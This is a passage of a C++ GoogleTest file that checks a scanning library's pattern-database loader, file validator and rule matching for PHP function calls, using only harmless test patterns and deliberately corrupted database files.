// The pattern database: files written by the writer (tool/make_pd) and
// loaded by the library, then judged call by call. The per-script rules,
// the exclude list and the whitelist come from the rule chain's world
// (test_chain_fixture.h), so the fallback and the fixed tests run against
// the real subsystems.
#include <gtest/gtest.h>

#include <dlfcn.h>
#include <fcntl.h>
#include <sys/stat.h>

#include <cstring>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "capture/capture_internal.h"
#include "chain/chain_internal.h"
#include "check_result.h"
#include "counters/counters_internal.h"
#include "current_script.h"
#include "global_data.h"
#include "helpers/helpers_internal.h"
#include "loading/loading_internal.h"
#include "make_pd/pd_writer.h"
#include "orvo.h"
#include "pattern_db/pattern_db_internal.h"
#include "sources.h"
#include "temp_dir.h"
#include "test_chain_fixture.h"
#include "tool_runner.h"
#include "unaligned.h"
#include "whitelist_writer.h"
#include "counters/counters_test_hooks.h"
#include "rule_set/rule_set_test_hooks.h"

namespace {

// Turns a description text into the bytes of a database file with the writer alone, without
// touching the library. Failures are recorded with EXPECT, so the caller goes on with whatever is
// in the string; a test that depends on the result must still check that the load worked.
std::string build_or_fail(const std::string& text) {
    pd_writer::description d;
    std::string error, file;
    EXPECT_TRUE(pd_writer::parse(text, &d, &error)) << error;
    EXPECT_TRUE(pd_writer::build(d, &file, &error)) << error;
    return file;
}

// The candidate paths stay replaced for the whole program: the library
// keeps the pointers.
TempDir& files() {
    // Allocated once and not deleted, so no destructor runs at exit and the reference stays valid
    // however late the library uses a path below it.
    static TempDir* dir = new TempDir();
    return *dir;
}
// The string is built once and is const, so the pointer from c_str() that SetUp hands to the
// library on each test is the same one and stays valid until the program ends.
const std::string& path_a() {
    static const std::string* p = new std::string(files().file("a.rules.v2"));
    return *p;
}
const std::string& path_b() {
    static const std::string* p = new std::string(files().file("b.rules.v2"));
    return *p;
}

// Fixture for everything that goes through the library's global state. A test usually calls load()
// with a description, sets parameters and script, then calls check() with a function name. The
// loaded database, the parameters, the current script and the letter history are process-wide, so
// SetUp and TearDown put them back around each test.
class PdTest : public ::testing::Test {
protected:
    // The chain world must be ready before its root is used. Both candidate files are removed, so
    // a test starts with no database unless it writes one, and the letter history starts empty. A
    // failed ASSERT here skips the test body, while TearDown still runs.
    void SetUp() override {
        ASSERT_TRUE(ChainWorld::get().ok);
        ASSERT_EQ(orvo_set_root_dir(ChainWorld::get().root().c_str()), 0);
        orvo_pd_set_v2_database_paths(path_a().c_str(), path_b().c_str());
        std::filesystem::remove(path_a());
        std::filesystem::remove(path_b());
        std::memset(&wl_, 0, sizeof wl_);
        orvo_reset_cur_php_fname();
        orvo_free_func_params_new();
        orvo_queue_buffer_init(0);
        orvo_set_exclude_list_opt(1);
        orvo_load_exclude_list("/srv/site");
    }
    // The current script is reset before the whitelist it was set up with is freed. The malware
    // directory is cleared because a test may have pointed it at a directory object local to its
    // own body, which is gone by now.
    void TearDown() override {
        orvo_reset_cur_php_fname();
        orvo_free_rules_whitelist(&wl_);
        orvo_free_func_params_new();
        orvo_free_exclude_list();
        orvo_set_malware_directory_config(nullptr);
        orvo_free_global_copy();
        orvo_set_root_dir(nullptr);
    }

    // Writes the file as candidate A and loads through the loader.
    bool load_bytes(const std::string& bytes) {
        files().write("a.rules.v2", bytes);
        // The return code alone is not enough: the loader also reports ORVO_LOAD_OK when it falls
        // back to a classic image, as the precedence test shows. Only version 1 tells that the
        // pattern database was taken.
        return orvo_make_global_copy(nullptr) == ORVO_LOAD_OK && orvo_get_database_version() == 1;
    }
    bool load(const std::string& text) { return load_bytes(build_or_fail(text)); }

    // The listed function record of that name, through the walk.
    static const void* function(const std::string& name) {
        // The walk takes a plain function pointer with no user argument, so the lambda cannot
        // capture; the name and the result go through statics and are reset on each call.
        static std::string wanted;
        static const void* found;
        wanted = name;
        found = nullptr;
        orvo_pd_database_func_foreach([](const char* n, const char*, int32_t, int32_t, const void* rec) {
            // The first hit is kept, as the fopen record can be reported twice. A function marked
            // unlisted is not reported by the walk, so for it the result stays null.
            if (found == nullptr && wanted == n) found = rec;
        });
        return found;
    }

    // Judges one call: the record is found by name, and the subject is the history text that a
    // function's history database is run over. The subject is taken by value because the library
    // wants a writable buffer. Parameters and script are not passed here; they come from
    // set_params() and set_script(), which must run first.
    orvo_check_result check(const std::string& func, std::string subject = "", int32_t level = 0,
                            int32_t group = 0) {
        orvo_check_result r;
        // A filled result makes a field that the check leaves unwritten visible: the tests that
        // expect 0 in spare and padding, or a null recognizer name, would see 0x5a bytes instead.
        std::memset(&r, 0x5a, sizeof r);
        orvo_pd_database_check(&r, function(func), subject.data(), subject.size(), 0, level, group);
        return r;
    }

    static void set_params(const std::vector<std::string>& params) {
        // The old list is dropped first, so the vector replaces the parameters instead of adding
        // to them, and an empty vector means a call without parameters. The order matters, since
        // param0 and param1 databases look at one position only.
        orvo_free_func_params_new();
        for (const std::string& p : params) orvo_add_func_param_new(p.data(), p.size());
    }
    // The name is kept in the member script_ and not in a temporary, so its storage lasts as long
    // as the fixture.
    void set_script(const std::string& name) { set_current_script(&script_, name, &wl_); }
    void use_whitelist(const std::string& bytes) {
        // The previous content is freed before wl_ is filled again. Tests call this before
        // set_script(), which is given the address of wl_.
        orvo_free_rules_whitelist(&wl_);
        wl_file_.write("wl", bytes);
        orvo_read_whitelist_from_file(&wl_, wl_file_.file("wl").c_str());
    }

    map_record wl_{};
    TempDir wl_file_;
    std::string script_;
};

// ---- Loading ------------------------------------------------------------------

TEST_F(PdTest, LoadedFileReplacesTheClassicRecordWithTheBlankOne) {
    ASSERT_TRUE(load("signature -7\nwords 1\nfunction system e 0\n"));
    EXPECT_EQ(orvo_get_current_db_sig(), -7);
    EXPECT_EQ(std::string(orvo_get_current_db_path()), path_a());
    const global_data_record* g = orvo_get_global_data();
    ASSERT_NE(g, nullptr);
    EXPECT_EQ(g->rules, nullptr);
    EXPECT_EQ(g->groups, nullptr);
    orvo_free_global_copy();
    EXPECT_EQ(orvo::g_rules->pd.base, nullptr);
    EXPECT_EQ(orvo::g_rules->pd.fd, -1);
    EXPECT_EQ(orvo::g_rules->pd.scratch, nullptr);
    EXPECT_EQ(orvo_pd_database_func_foreach([](const char*, const char*, int32_t, int32_t, const void*) {}), 0);
    EXPECT_EQ(orvo_get_current_db_sig(), 0);
}

// Called by the module itself, init and deinit keep the books as the
// loader does: the rules in use make room for the database, which is then
// what the loader reports, and its release leaves nothing in use.
TEST_F(PdTest, InitAndDeinitAreExportedAndKeepTheLoadersBooks) {
    void* lib = dlopen(ORVO_RUNTIME_LIB, RTLD_LAZY | RTLD_LOCAL);
    ASSERT_NE(lib, nullptr) << dlerror();
    EXPECT_NE(dlsym(lib, "orvo_pd_database_init"), nullptr);
    EXPECT_NE(dlsym(lib, "orvo_pd_database_deinit"), nullptr);
    EXPECT_EQ(dlsym(lib, "orvo::pd_database_load"), nullptr);
    dlclose(lib);

    const std::string bin = ChainWorld::get().binfile();
    const orvo_load_options classic{bin.c_str(), nullptr};
    ASSERT_EQ(orvo_make_global_copy(&classic), ORVO_LOAD_OK);
    ASSERT_NE(orvo_get_global_data()->rules, nullptr);
    files().write("a.rules.v2", build_or_fail("signature 5\nwords 1\nfunction system e 0\n"));

    ASSERT_EQ(orvo_pd_database_init(), 1);
    EXPECT_EQ(orvo_get_database_version(), 1);
    ASSERT_NE(orvo_get_global_data(), nullptr);
    EXPECT_EQ(orvo_get_global_data()->rules, nullptr) << "the blank record is current";
    EXPECT_EQ(orvo::loaded_image(), nullptr) << "the classic image was released";
    EXPECT_EQ(orvo_get_current_db_sig(), 5);
    EXPECT_NE(function("system"), nullptr);

    orvo_pd_database_deinit();
    EXPECT_EQ(orvo_get_global_data(), nullptr);
    EXPECT_EQ(orvo_get_current_db_sig(), 0);
    // Nothing is in use: a refresh loads as a first load does.
    EXPECT_EQ(orvo_refresh_global_copy(nullptr), ORVO_REFRESH_RELOADED);
    EXPECT_EQ(orvo_get_current_db_sig(), 5);
}

// The two candidates differ only in signature, so the signature tells which was opened. B is taken
// when A is missing or when B's modification time is at least one second later; at 100 against 100
// A stays the choice, at 100 against 101 B wins.
TEST_F(PdTest, EqualSecondsChooseANewerBChoosesB) {
    const std::string a = build_or_fail("signature 1\nfunction f - 0\n");
    const std::string b = build_or_fail("signature 2\nfunction f - 0\n");
    struct Case {
        const char* what;
        bool has_a, has_b;
        time_t a_time, b_time;
        int64_t signature; // 0: nothing loaded
    } cases[] = {
        {"neither", false, false, 0, 0, 0},
        {"A only", true, false, 100, 0, 1},
        {"B only", false, true, 0, 100, 2},
        {"equal seconds", true, true, 100, 100, 1},
        {"B newer", true, true, 100, 101, 2},
        {"A newer", true, true, 101, 100, 1},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // Both files go before each case, otherwise a candidate of the previous case would still
        // be there and "A only" would not be that.
        std::filesystem::remove(path_a());
        std::filesystem::remove(path_b());
        if (c.has_a) files().write("a.rules.v2", a);
        if (c.has_b) files().write("b.rules.v2", b);
        // utimensat takes the access time first and the modification time second; both get the
        // same value, with 0 nanoseconds, so the cases differ in whole seconds only. The times
        // have to be set after the write, which would change them again.
        const timespec at[2] = {{c.a_time, 0}, {c.a_time, 0}};
        const timespec bt[2] = {{c.b_time, 0}, {c.b_time, 0}};
        if (c.has_a) {
            ASSERT_EQ(utimensat(AT_FDCWD, path_a().c_str(), at, 0), 0);
        }
        if (c.has_b) {
            ASSERT_EQ(utimensat(AT_FDCWD, path_b().c_str(), bt, 0), 0);
        }
        // The database's own init is called here instead of the loader, so no classic image can
        // step in: it answers 1 for a loaded file and 0 when there is none. The matching deinit
        // below has to run before the next pair of files is tried.
        EXPECT_EQ(orvo_pd_database_init(), c.signature != 0 ? 1 : 0);
        EXPECT_EQ(orvo_get_current_db_sig(), c.signature);
        orvo_pd_database_deinit();
    }
}

// A refused file leaves nothing mapped or open.
void expect_unloaded() {
    EXPECT_EQ(orvo::g_rules->pd.base, nullptr);
    EXPECT_EQ(orvo::g_rules->pd.fd, -1);
    EXPECT_EQ(orvo::g_rules->pd.size, 0u);
}

// These helpers copy raw bytes in the byte order of the host, so they work at offsets that are not
// aligned. They check no bounds: the caller must make sure that the whole value lies inside the
// string.
void put_u64(std::string& f, size_t at, uint64_t v) { std::memcpy(&f[at], &v, 8); }
void put_u32(std::string& f, size_t at, uint32_t v) { std::memcpy(&f[at], &v, 4); }
uint64_t get_u64(const std::string& f, size_t at) {
    uint64_t v;
    std::memcpy(&v, &f[at], 8);
    return v;
}

TEST_F(PdTest, HeaderWordsThatTheLibraryCannotHoldAreRefused) {
    const std::string good = build_or_fail("words 2\nfunction f - 0\n rule 1 0 0 - 0x2\n");
    struct Case {
        const char* what;
        size_t at;
        uint64_t value;
        bool is_u64;
    } cases[] = {
        {"magic", 0, 0x3600360036003601ULL, true},
        {"version", 8, 0x701, true},
        {"no words", 20, 0, false},
        {"negative words", 20, 0xffffffffu, false},
        {"more words than the stack vector", 20, PD_MAX_WORDS + 1, false},
        {"2^31 - 1 words", 20, 0x7fffffffu, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        std::string bad = good;
        if (c.is_u64)
            put_u64(bad, c.at, c.value);
        else
            put_u32(bad, c.at, static_cast<uint32_t>(c.value));
        EXPECT_FALSE(load_bytes(bad));
        expect_unloaded();
    }
    EXPECT_TRUE(load_bytes(good));

    // Without rules nothing else reads the words: exactly the largest
    // count loads, one more is refused by the count alone (the extra bytes
    // keep its initial vector inside the file).
    const std::string largest = build_or_fail("words " + std::to_string(PD_MAX_WORDS) + "\nfunction f - 0\n");
    EXPECT_TRUE(load_bytes(largest));
    orvo_free_global_copy();
    std::string one_more = largest + std::string(8, '\0');
    put_u32(one_more, 20, PD_MAX_WORDS + 1);
    EXPECT_FALSE(load_bytes(one_more));
    expect_unloaded();
}

// A minimal classic image beside a pattern database: the database wins while
// it loads, the image is used when it is refused.
TEST_F(PdTest, PrecedenceOverAValidClassicImage) {
    TempDir src, root;
    write_minimal_sources(src);
    const ToolResult r = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mkbin"}, src.path());
    ASSERT_EQ(r.status, 0) << r.err;
    root.write(".orvo-lock", "");
    std::filesystem::copy_file(src.file(".rules"), root.file(".rules"));
    ASSERT_EQ(orvo_set_root_dir(root.path().c_str()), 0);

    const std::string pd = build_or_fail("signature 9\nfunction f - 0\n");
    ASSERT_TRUE(load_bytes(pd));
    EXPECT_EQ(orvo_get_current_db_sig(), 9);
    EXPECT_EQ(orvo::loaded_image(), nullptr);

    std::string bad = pd;
    bad[8] ^= 1;  // version
    files().write("a.rules.v2", bad);
    ASSERT_EQ(orvo_make_global_copy(nullptr), ORVO_LOAD_OK);
    EXPECT_EQ(orvo_get_database_version(), 0);
    EXPECT_NE(orvo::loaded_image(), nullptr);
    ASSERT_NE(orvo_get_global_data(), nullptr);
    EXPECT_EQ(orvo_get_current_db_sig(), orvo_get_global_data()->signs);
    EXPECT_EQ(std::string(orvo_get_current_db_path()), root.file(".rules"));
}

// ---- The file check -----------------------------------------------------------

// Every feature of the format once, so that a damaged copy has something to
// lose wherever it is hit.
constexpr const char* kFullDescription = R"(signature 3
words 2
confirm_base 100
initial 1 0x100 70
database hist
pattern 5 abc
confirmed 7 foo
pcre x+foo
database excl
pattern 1 skip-me
exclude_database excl
domain_database excl
group on 1 1
function fopen f 0x1014 
 history hist
 script hist
 exclusion 9 5
 rule 501 1 0 on 5 7 : the description
function rinit - 0x4 unlisted
 history hist
 rule 601 0 0 on 70
fopen fopen
request_start rinit
)";

// Validates a copy in memory aligned as a mapping is.
int validate(const std::string& bytes, uint64_t* confirm_count = nullptr) {
    void* at = aligned_alloc(4096, (bytes.size() + 4095) / 4096 * 4096 + 4096);
    std::memcpy(at, bytes.data(), bytes.size());
    orvo_pd_state state{};
    const int ok = orvo::pd_validate(static_cast<const unsigned char*>(at), bytes.size(), &state);
    free(state.confirm_memo);
    free(at);
    if (confirm_count != nullptr) *confirm_count = state.confirm_count;
    return ok;
}

// The writer refuses what would make a file that says something else than
// its description.
TEST(PdWriter, DescriptionsThatCannotBeWrittenAsTheySayAreRefused) {
    // Each text has one flaw. With one word the bits run from 0 to 63, so 64 is the first that
    // does not fit, and with confirm_base 10 a plain id of 10 is already in the range of confirmed
    // patterns.
    const char* bad[] = {
        "words 1\nfunction f - 0\n rule 1 0 0 - 64\n",                 // a mask bit beyond the words
        "words 1\ninitial 64\nfunction f - 0\n",                       // an initial bit beyond them
        "function f - 0\n rule 1 0 0 nogroup\n",                        // an unknown group
        "function f - 0\n history nodb\n",                              // an unknown database
        "confirm_base 10\ndatabase d\npattern 10 a\n",                 // a plain id from the base up
        "database d\nconfirmed 5 a\nfunction f - 0\n",                 // a confirmation without its pattern
        "database d\nconfirmed 5 a\npcre (unclosed\n",                 // a pattern PCRE refuses
        "database d\npattern 1 (unclosed\n",                            // an expression Hyperscan refuses
        "database d\n",                                                 // a database without patterns
        "fopen nofunction\n",                                           // an unknown function
        "function f x 0 extra\n",                                       // a stray word
        "rule 1 0 0 -\n",                                               // a rule outside a function
    };
    for (const char* text : bad) {
        SCOPED_TRACE(text);
        pd_writer::description d;
        std::string error, file;
        // Some texts fail while being parsed and others only when the file is built, for instance
        // when an expression is compiled. Either step counts as a refusal, but it must leave an
        // error text.
        const bool written = pd_writer::parse(text, &d, &error) && pd_writer::build(d, &file, &error);
        EXPECT_FALSE(written);
        EXPECT_FALSE(error.empty());
    }
}

// Tries each length from 0 to one byte short of the whole file. The loop stops at the first cut
// that is accepted, so a broken check gives one message and not one for each length.
TEST(PdFileCheck, TheWriterFileIsAcceptedAndEveryCutCopyIsRefused) {
    const std::string full = build_or_fail(kFullDescription);
    ASSERT_EQ(validate(full), 1);
    for (size_t length = 0; length < full.size(); ++length) {
        if (validate(full.substr(0, length)) != 0) {
            ADD_FAILURE() << "a copy cut to " << length << " of " << full.size() << " bytes was accepted";
            break;
        }
    }
}

// Finds the offset of a record field by following the writer's file.
struct Layout {
    std::string f;
    uint64_t fopen_fn, rinit_fn, db_list, db0, confirm_table, confirm0;
    uint64_t exclusion0, rule0, group0;
    // Follows the offsets stored in the file, starting from the header, so the tests need no fixed
    // positions. It relies on the shape of kFullDescription: a database, a confirmation, and an
    // fopen function with one exclusion and one rule must be there.
    explicit Layout(const std::string& bytes) : f(bytes) {
        fopen_fn = get_u64(f, offsetof(pd_header, fopen_function));
        rinit_fn = get_u64(f, offsetof(pd_header, rinit_function));
        db_list = get_u64(f, offsetof(pd_header, database_list));
        db0 = get_u64(f, db_list);
        confirm_table = get_u64(f, offsetof(pd_header, confirm_table));
        confirm0 = get_u64(f, confirm_table);
        // Behind a function record come its exclusion offsets, an empty entry, its rule offsets
        // and another empty entry. With one of each for fopen, the exclusion is at +0, its end at
        // +8, the rule at +16 and the end at +24. A second exclusion in the description would move
        // the rule.
        exclusion0 = get_u64(f, fopen_fn + sizeof(pd_function));
        rule0 = get_u64(f, fopen_fn + sizeof(pd_function) + 16);
        group0 = get_u64(f, rule0 + offsetof(pd_rule, group));
    }
};

TEST(PdFileCheck, OffsetsAndRecordsOutsideOrUnsoundAreRefused) {
    const Layout l(build_or_fail(kFullDescription));
    const uint64_t size = l.f.size();
    const uint64_t name = get_u64(l.f, l.fopen_fn + offsetof(pd_function, name));
    struct Case {
        const char* what;
        uint64_t at;
        uint64_t value;
        int width;  // 8, 4 or 1 bytes
        const char* appended = "";  // bytes added to the end of the file first
    } cases[] = {
        {"initial vector at the end", offsetof(pd_header, initial_vector), size - 8, 8},
        {"database list outside", offsetof(pd_header, database_list), size + 4096, 8},
        {"database list far outside", offsetof(pd_header, database_list), 1ULL << 63, 8},
        {"exclude database not listed", offsetof(pd_header, exclude_db), l.db0 + 64, 8},
        {"domain database outside", offsetof(pd_header, domain_db), size, 8},
        {"request-start function outside", offsetof(pd_header, rinit_function), size - 8, 8},
        {"fopen function outside", offsetof(pd_header, fopen_function), size + 1, 8},
        {"function list entry outside", sizeof(pd_header), size, 8},
        {"function name outside", l.fopen_fn + offsetof(pd_function, name), size, 8},
        {"function name empty", l.fopen_fn + offsetof(pd_function, name), 0, 8},
        {"history database not listed", l.fopen_fn + offsetof(pd_function, history_db), name, 8},
        {"script database misaligned", l.fopen_fn + offsetof(pd_function, script_db), l.db0 + 8, 8},
        {"exclusion outside", l.fopen_fn + sizeof(pd_function), size - 8, 8},
        {"exclusion bit beyond the words", l.exclusion0, 128, 4},
        {"exclusion bit negative", l.exclusion0, 0xffffffffu, 4},
        {"rule outside", l.fopen_fn + sizeof(pd_function) + 16, size - 16, 8},
        {"rule group outside", l.rule0 + offsetof(pd_rule, group), size - 4, 8},
        {"rule description outside", l.rule0 + offsetof(pd_rule, description), size, 8},
        {"rule description not terminated", l.rule0 + offsetof(pd_rule, description), size, 8, "x"},
        {"function name not terminated", l.fopen_fn + offsetof(pd_function, name), size, 8, "abc"},
        {"database not Hyperscan's", l.db0, 0x11111111, 4},
        {"database block moved off its boundary", l.db0 + 36, 72, 4},
        {"database block longer than the file", l.db0 + 8, 0x7fffffff, 4},
        {"database listed at a misaligned offset", l.db_list, l.db0 + 8, 8},
        {"database byte changed", l.db0 + 300, 0x5a, 1},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        std::string bad = l.f + c.appended;
        if (c.width == 8)
            put_u64(bad, c.at, c.value);
        else if (c.width == 4)
            put_u32(bad, c.at, static_cast<uint32_t>(c.value));
        else
            bad[c.at] = static_cast<char>(bad[c.at] ^ static_cast<char>(c.value));
        EXPECT_NE(bad, l.f) << "the change changed nothing";
        EXPECT_EQ(validate(bad), 0);
    }
    // A confirmation table has no length: it ends at its first entry that
    // is no sound confirmation entry, and the file still loads.
    const struct {
        const char* what;
        uint64_t at;
        uint64_t value;
        int width;
    } table_ends[] = {
        {"confirmation table outside", offsetof(pd_header, confirm_table), size, 8},
        {"confirmation entry outside", l.confirm_table, size - 20, 8},
        {"confirmation bit beyond the words", l.confirm0, 128, 4},
        {"confirmation pattern not PCRE", l.confirm0 + sizeof(pd_confirmation), 0x12345678, 4},
        {"confirmation pattern size beyond the file", l.confirm0 + sizeof(pd_confirmation) + 4, 0x7fffffff, 4},
    };
    for (const auto& c : table_ends) {
        SCOPED_TRACE(c.what);
        std::string cut = l.f;
        if (c.width == 8)
            put_u64(cut, c.at, c.value);
        else
            put_u32(cut, c.at, static_cast<uint32_t>(c.value));
        uint64_t entries = 99;
        EXPECT_EQ(validate(cut, &entries), 1);
        EXPECT_EQ(entries, 0u);
    }
    // An empty engine block has the checksum 0: no checksum vouches for it.
    std::string empty_block = l.f;
    put_u32(empty_block, l.db0 + 8, 0);
    put_u32(empty_block, l.db0 + 24, 0);
    EXPECT_EQ(validate(empty_block), 0);
    // Appended bytes alone change nothing that is read.
    EXPECT_EQ(validate(l.f + "x"), 1);
}

// Offsets that name the same bytes again and again: a sound file in every
// other respect, but one whose check would look at about the square of its
// size. Each was accepted, after that long a walk, before the check had a
// budget.
TEST(PdFileCheck, FilesThatMakeTheCheckLookAtTheSameBytesOverAndOverAreRefused) {
    const Layout l(build_or_fail(kFullDescription));
    auto append_u64 = [](std::string* f, uint64_t value) {
        const uint64_t at = f->size();
        f->append(8, '\0');
        put_u64(*f, at, value);
    };

    // The database list moved to the end, with its first database listed
    // again `repeats` times: its checksum is taken each time.
    auto listing_again = [&](int repeats) {
        // The padding puts the new list on an 8-byte boundary. The header is pointed at the end of
        // the file before the first entry is appended, so the entries that follow land where it
        // points. The old entries are copied too, because the functions may only name listed
        // databases.
        std::string f = l.f;
        while (f.size() % 8 != 0) f += '\0';
        put_u64(f, offsetof(pd_header, database_list), f.size());
        for (uint64_t entry = l.db_list; get_u64(l.f, entry) != 0; entry += 8) append_u64(&f, get_u64(l.f, entry));
        for (int i = 0; i < repeats; ++i) append_u64(&f, l.db0);
        append_u64(&f, 0);
        return f;
    };
    // With 20,000 repeats the list adds only about 160 KB to the file, while the database would
    // have to be summed 20,000 more times.
    const std::string databases = listing_again(20000);

    // A function of 4,000 rules, all one rule whose description runs 64 KB.
    std::string texts = l.f;
    const uint64_t text = texts.size();
    // The text is 65,536 letters and a terminating zero. The rule that the original fopen record
    // uses is redirected to it, and the new function below lists that same rule.
    texts += std::string(64 * 1024, 'd') + '\0';
    put_u64(texts, l.rule0 + offsetof(pd_rule, description), text);
    const uint64_t function = texts.size();
    // The copied record keeps its name and database offsets, which stay right because offsets
    // count from the start of the file. Only the exclusion and rule lists behind it are new.
    texts += l.f.substr(l.fopen_fn, sizeof(pd_function));
    append_u64(&texts, 0);  // no exclusions
    // The entries take 32,000 bytes, but reading the description for each of them would mean 4,000
    // times 64 KB, some 262 million bytes.
    for (int i = 0; i < 4000; ++i) append_u64(&texts, l.rule0);
    append_u64(&texts, 0);
    put_u64(texts, offsetof(pd_header, fopen_function), function);

    for (const auto& [what, bad] : {std::pair{"one database listed over and over", databases},
                                    std::pair{"one long text named over and over", texts}}) {
        SCOPED_TRACE(what);
        EXPECT_EQ(validate(bad), 0);
    }
    // The same shapes, naming the bytes a few times each, are no harm.
    EXPECT_EQ(validate(listing_again(4)), 1);
    std::string few_rules = texts;
    // Behind the record, +0 is the empty exclusion list and the rules start at +8, so clearing the
    // entry at +40 ends the list after four rules. The long text is then read only a few times and
    // the file is accepted again.
    put_u64(few_rules, function + sizeof(pd_function) + 8 * 5, 0);
    EXPECT_EQ(validate(few_rules), 1);
}

// Empty entries may be written as all bits set as well as 0.
TEST_F(PdTest, AllOnesEntriesAreEmptyLikeZero) {
    const Layout l(build_or_fail(kFullDescription));
    std::string ones = l.f;
    const uint64_t all = ~uint64_t{0};
    // The function list follows the header directly. Only fopen is listed, as rinit is marked
    // unlisted, so the second entry is the end of the list.
    put_u64(ones, sizeof(pd_header) + 8, all);                 // end of the function list
    put_u64(ones, l.db_list + 16, all);                         // end of the database list
    put_u64(ones, l.confirm_table + 8, all);                    // end of the confirmation table
    put_u64(ones, l.fopen_fn + sizeof(pd_function) + 8, all);   // end of the exclusions
    put_u64(ones, l.fopen_fn + sizeof(pd_function) + 24, all);  // end of the rules
    // This entry and the next are not ends of lists but optional single offsets: an absent study
    // block and an absent parameter database may be written as all ones too.
    put_u64(ones, l.confirm0 + offsetof(pd_confirmation, study), all);
    put_u64(ones, l.rinit_fn + offsetof(pd_function, param_db), all);
    ASSERT_EQ(get_u64(l.f, l.db_list + 16), 0u) << "two databases are listed";
    ASSERT_TRUE(load_bytes(ones));
    set_script("/srv/site/x.php");
    // Rule 501 needs bits 5 and 7. In "xxfoo abc" the text abc sets 5, and foo is confirmed by
    // x+foo from the start and sets 7. With "abc" alone bit 7 stays clear and nothing matches.
    EXPECT_EQ(check("fopen", "xxfoo abc").rule_id, 501);
    EXPECT_EQ(check("fopen", "abc").rule_id, 0);
    int walked = 0;
    static int* counter;
    counter = &walked;
    orvo_pd_database_func_foreach([](const char*, const char*, int32_t, int32_t, const void*) { ++*counter; });
    EXPECT_EQ(walked, 2) << "fopen first, then the one listed record";
}

TEST_F(PdTest, DamagedFilesAreNotLoadedAndTheClassicPathRuns) {
    const Layout l(build_or_fail(kFullDescription));
    std::string bad = l.f;
    // Flips one bit inside the first compiled database, so that its content no longer agrees with
    // its checksum, while the offsets and records around it stay sound.
    bad[l.db0 + 400] ^= 0x40;
    EXPECT_FALSE(load_bytes(bad));
    expect_unloaded();
    // Cut short, at a few lengths through the loader itself.
    for (size_t length : {size_t{0}, size_t{95}, size_t{96}, l.db0 + 50, l.f.size() - 1}) {
        SCOPED_TRACE(length);
        EXPECT_FALSE(load_bytes(l.f.substr(0, length)));
        expect_unloaded();
    }
    EXPECT_TRUE(load_bytes(l.f));
}

// ---- Matching -----------------------------------------------------------------

TEST_F(PdTest, AnAllZeroMaskMatchesOnceTheGroupAppliesAndTheLevelSuffices) {
    // The rules name no bits, so only group and level decide, and they are tried in the order
    // written. A rule line gives id, action, level and group; a group line gives its number and
    // whether it is enabled.
    ASSERT_TRUE(load(R"(words 1
group on 1 1
group off 2 0
function system e 0
 rule 10 0 3 off
 rule 11 0 5 on : high level
 rule 12 0 0 - : no group never applies
 rule 13 0 0 on : catches all
)"));
    // Traced for level 4 and group 2: rule 10 gets past its disabled group because group 2 was
    // asked for, but its level 3 is below 4; rule 11 has an enabled group and level 5, so it is
    // the answer. At level 6 neither 5 nor 0 suffices.
    struct Case {
        int32_t level, group, rule_id;
    } cases[] = {
        {0, 0, 11},   // the disabled group is skipped, level 5 suffices
        {5, 0, 11},   // level not below the minimum
        {6, 0, 0},    // every level is below 6
        {0, 2, 10},   // the requested group applies though disabled
        {4, 2, 11},   // ... but its level 3 is below 4
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << "level " << c.level << " group " << c.group);
        const orvo_check_result r = check("system", "", c.level, c.group);
        EXPECT_EQ(r.rule_id, c.rule_id);
        EXPECT_EQ(r.matched, c.rule_id != 0 ? 1 : 0);
        EXPECT_EQ(r.recognizer, c.rule_id != 0 ? ORVO_RECOGNIZER_COMMON : ORVO_RECOGNIZER_NONE);
        EXPECT_STREQ(r.recognizer_name, c.rule_id != 0 ? "Common recognizer" : nullptr);
        EXPECT_EQ(r.spare, 0);
        EXPECT_EQ(r.padding, 0);
    }
    const orvo_check_result r = check("system", "", 0, 0);
    ASSERT_NE(r.description, nullptr);
    EXPECT_STREQ(r.description, "high level");
    // The whitelist of the current script exempts by id.
    use_whitelist(wl_v3_file({{"/srv/site/x.php", {11}}}));
    set_script("/srv/site/x.php");
    EXPECT_EQ(check("system").rule_id, 13);
}

TEST_F(PdTest, IdsBelowTheBaseSetTheirBitAndConfirmedIdsNeedTheAnchoredPattern) {
    // A pattern id below 100 is itself the bit to set. A hit of a confirmed pattern sets its bit
    // only if the expression on its pcre line also matches from the start of the text. Rule 1
    // needs both bits and stands before rules 2 and 3, which would otherwise answer first.
    ASSERT_TRUE(load(R"(words 2
confirm_base 100
database hist
pattern 5 abc
pattern 99 zz
confirmed 70 foo
pcre x+foo
confirmed 71 bar
pcre .*bar$
group on 1 1
function system e 0x4
 history hist
 rule 1 0 0 on 5 70
 rule 2 0 0 on 5
 rule 3 0 0 on 70
 rule 4 0 0 on 71
 rule 5 0 0 on 99
 rule 6 0 0 on 6
)"));
    // Traced for "a bar!": bar is found, but .*bar$ fails on the exclamation mark, so bit 71 stays
    // clear and no rule matches. Rule 6 waits for bit 6, which nothing here sets.
    struct Case {
        const char* subject;
        int32_t rule_id; // 0: no match
    } cases[] = {
        {"abc xfoo", 2},   // "xfoo" is not at the start of the text: 70 stays clear
        {"xxfoo abc", 1},  // confirmed from the start
        {"xxfoo", 3},
        {"yfoo", 0},       // the hit is not confirmed
        {"a bar", 4},
        {"a bar!", 0},
        {"zz", 5},         // the highest id below the base
        {"ab", 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.subject);
        const orvo_check_result r = check("system", c.subject);
        EXPECT_EQ(r.matched, c.rule_id != 0 ? 1 : 0);
        EXPECT_EQ(r.rule_id, c.rule_id);
    }
}

// Counts PCRE's callouts: a confirmation pattern that starts with one
// reports every run of it.
int g_callouts = 0;
int count_callout(pcre_callout_block*) {
    ++g_callouts;
    return 0;
}

struct CalloutCounter {
    CalloutCounter() {
        g_callouts = 0;
        pcre_callout = count_callout;
    }
    ~CalloutCounter() { pcre_callout = nullptr; }
};

// The description with every pattern compiled to report each of its
// matches, as without single-match.
std::string build_reporting_every_match(const std::string& text) {
    pd_writer::description d;
    std::string error, file;
    EXPECT_TRUE(pd_writer::parse(text, &d, &error)) << error;
    d.single_match = false;
    EXPECT_TRUE(pd_writer::build(d, &file, &error)) << error;
    return file;
}

// A confirmation's answer cannot change within one scan: Hyperscan's
// reports of the same entry at eight places run its pattern once, a
